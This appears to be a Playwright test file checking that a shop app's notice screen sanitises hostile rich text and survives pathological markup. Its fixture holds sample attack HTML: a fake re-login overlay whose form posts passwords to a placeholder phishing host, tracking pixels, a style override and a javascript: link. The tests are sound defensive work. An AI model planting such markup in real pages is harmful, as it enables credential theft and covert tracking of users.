import type { BrowserContext, Locator } from '@playwright/test'
import { expect, signIn, test, topPage } from './fixtures'

/** A notice written to pass for the app: a fake sign-in over everything, a restyling sheet, trackers, links. */
const HOSTILE_NOTICE = [
  '<p>尊敬的用户：系统升级已完成。</p>',
  '<style>[data-test=nav-bar] { display: none !important } body { background: rgb(255, 0, 0) !important }</style>',
  '<div class="van-overlay" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;width:100vw;height:100vh;background:#fff">',
  '<h2 data-test="fake-login">登录已过期，请重新登录</h2>',
  '<form action="https://phish.invalid/steal" method="post">',
  '<input name="mobile" placeholder="手机号"><input type="password" name="password" placeholder="密码">',
  '<button type="submit">重新登录</button></form></div>',
  '<div class="van-popup van-popup--center">假弹层</div>',
  '<p style="background-image:url(https://tracker.invalid/bg.png);color:#c00">活动时间以页面为准。</p>',
  // Plain http from another host: the policy admits pictures and media from https hosts only.
  '<img src="http://tracker.invalid/pixel.gif" alt="跟踪像素">',
  '<img src="/api/media/notice/1.svg" srcset="http://tracker.invalid/big.png 2x" alt="本站图片">',
  '<picture><source srcset="http://tracker.invalid/p.webp"><img src="/api/media/notice/2.svg" alt="本站图片二"></picture>',
  '<video src="http://tracker.invalid/v.mp4" poster="http://tracker.invalid/poster.png"></video>',
  '<p><a href="javascript:window.__pwned=1">领取奖励</a></p>',
  '<p><a href="/pages/mall/notice/detail?id=1">查看发货安排</a></p>',
  '<p><a href="https://promo.invalid/sale">外部活动</a></p>',
].join('')

/**
 * Every request that leaves the sandbox is answered here and noted: nothing reaches another host. A page
 * the reader opens on purpose gets a small stand-in page; pictures, media and the rest are refused.
 */
async function watchOutsideHosts(context: BrowserContext, ownOrigin: string) {
  const outside: { url: string, type: string }[] = []
  await context.route(url => url.origin !== ownOrigin, async (route) => {
    const request = route.request()
    outside.push({ url: request.url(), type: request.resourceType() })
    if (request.resourceType() === 'document')
      await route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>外部页面</title><p>外部页面</p>' })
    else
      await route.abort()
  })
  return outside
}

async function boxOf(locator: Locator) {
  const box = await locator.boundingBox()
  expect(box).not.toBeNull()
  return box!
}

test('a notice full of hostile markup stays content: the bar stays on top, nothing posts or loads elsewhere, links go where they should', async ({ page, context, sandbox, baseURL }) => {
  const outside = await watchOutsideHosts(context, new URL(baseURL!).origin)
  const id = await sandbox.notice({ title: '系统升级完成', content: HOSTILE_NOTICE, createTime: '2026-05-02 09:00:00' })
  await signIn(page, sandbox)

  await page.goto('/korv-h5/pages/mall/notice/list')
  await topPage(page).getByTestId('notice').filter({ hasText: '系统升级完成' }).click()
  const detail = topPage(page)
  await expect(page).toHaveURL(new RegExp(`/pages/mall/notice/detail\\?id=${id}$`))
  const text = detail.getByTestId('rich-text')
  await expect(text).toContainText('尊敬的用户：系统升级已完成。')
  await expect(text.locator('img[alt=本站图片]')).toBeVisible()
  await page.screenshot({ path: 'test-results/shots/hostile-notice.png' })

  // The app's bar is shown and is what a tap at its place reaches.
  const bar = detail.getByTestId('nav-bar')
  await expect(bar).toBeVisible()
  const back = detail.getByTestId('nav-back')
  const b = await boxOf(back)
  expect(await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('[data-test=nav-bar]'), [b.x + b.width / 2, b.y + b.height / 2])).toBe(true)
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')

  // The would-be overlay is plain text inside the notice's box; there is nothing to type a password into.
  const fake = text.getByTestId('fake-login')
  await expect(fake).toHaveCount(0)
  const fakeText = text.getByText('登录已过期，请重新登录')
  await expect(fakeText).toBeVisible()
  const inner = await boxOf(fakeText)
  const outer = await boxOf(text)
  expect(inner.x).toBeGreaterThanOrEqual(outer.x)
  expect(inner.y).toBeGreaterThanOrEqual(outer.y)
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 1)
  await expect(page.locator('form, input, textarea, select')).toHaveCount(0)
  await expect(text.locator('style, [class], [id]')).toHaveCount(0)
  expect(await text.evaluate(el => [...el.querySelectorAll('*')].filter(n => getComputedStyle(n).position !== 'static').length)).toBe(0)

  // A script link does nothing.
  await text.getByText('领取奖励').click()
  await expect(page).toHaveURL(new RegExp(`id=${id}$`))
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()

  // A link to a screen of the app opens it on the stack; back returns to the notice as it was.
  await text.getByText('查看发货安排').click()
  await expect(page).toHaveURL(/\/pages\/mall\/notice\/detail\?id=1$/)
  await expect(topPage(page).locator('[data-test=notice-detail] h1')).toHaveText('关于五一劳动节期间发货安排的通知')
  await topPage(page).getByTestId('nav-back').click()
  await expect(page).toHaveURL(new RegExp(`/pages/mall/notice/detail\\?id=${id}$`))
  await expect(topPage(page).locator('[data-test=notice-detail] h1')).toHaveText('系统升级完成')

  // No picture, poster, srcset or background went to another host.
  expect(outside).toEqual([])

  // An outside link opens a new tab with no way back into the app; the app stays on the notice.
  const opened = context.waitForEvent('page')
  await topPage(page).getByText('外部活动').click()
  const tab = await opened
  await tab.waitForLoadState()
  expect(tab.url()).toBe('https://promo.invalid/sale')
  expect(await tab.evaluate(() => window.opener)).toBeNull()
  await expect(page).toHaveURL(new RegExp(`/pages/mall/notice/detail\\?id=${id}$`))
  await expect(topPage(page).locator('[data-test=notice-detail] h1')).toHaveText('系统升级完成')
  expect(outside).toEqual([{ url: 'https://promo.invalid/sale', type: 'document' }])
})

test('a notice of runaway markup opens and the screen stays usable', async ({ page, sandbox }) => {
  // The unclosed picture tags took the old picture fix minutes, the unclosed tags nest 100,000 deep, and
  // the run of "<" without ">" took the list's old excerpt as long.
  const content = `<p>长内容开始</p>${'<img src=""'.repeat(2400)}>${'<b>'.repeat(100_000)}深处${'<'.repeat(100_000)}`
  const id = await sandbox.notice({ title: '超长公告', content })
  await signIn(page, sandbox)
  await page.goto('/korv-h5/pages/mall/notice/list')
  await topPage(page).getByTestId('notice').filter({ hasText: '超长公告' }).click()
  const detail = topPage(page)
  await expect(page).toHaveURL(new RegExp(`id=${id}$`))
  await expect(detail.locator('[data-test=notice-detail] h1')).toHaveText('超长公告')
  await expect(detail.getByTestId('rich-text')).toContainText('长内容开始')
  await detail.getByTestId('nav-back').click()
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/mall/notice/list')
})
